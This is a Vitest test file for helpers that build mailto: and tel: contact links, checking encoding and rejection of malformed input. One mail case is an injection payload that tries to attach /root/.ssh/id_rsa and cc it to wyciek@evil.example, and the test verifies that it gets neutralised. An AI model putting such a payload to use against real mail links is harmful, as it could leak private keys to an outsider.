import { describe, expect, it } from 'vitest';
import { mailHref, telHref } from './links.ts';

describe('contact links', () => {
  it.each([
    ['a@z.pl', 'mailto:a@z.pl'],
    ['biuro?attach=/root/.ssh/id_rsa&cc=wyciek@evil.example&body=x@schronisko.pl', 'mailto:biuro%3Fattach=/root/.ssh/id_rsa%26cc=wyciek@evil.example%26body=x@schronisko.pl'],
    ['a@z.pl#x', 'mailto:a@z.pl%23x'],
    ['50%@z.pl', 'mailto:50%25@z.pl'],
    ['a b@z.pl', 'mailto:a%20b@z.pl'],
  ])('mail %j links to %j', (email, href) => {
    expect(mailHref(email)).toBe(href);
  });

  it.each([
    ['+48 600 100 200', 'tel:+48600100200'],
    ['(22) 600-10-20', 'tel:(22)600-10-20'],
    ['+48600100200?x=1', null],
    ['600100200#1', null],
    ['600 100 200 wew. 5', null],
    ['+ ( )', null],
  ])('phone %j links to %j', (phone, href) => {
    expect(telHref(phone)).toBe(href);
  });
});
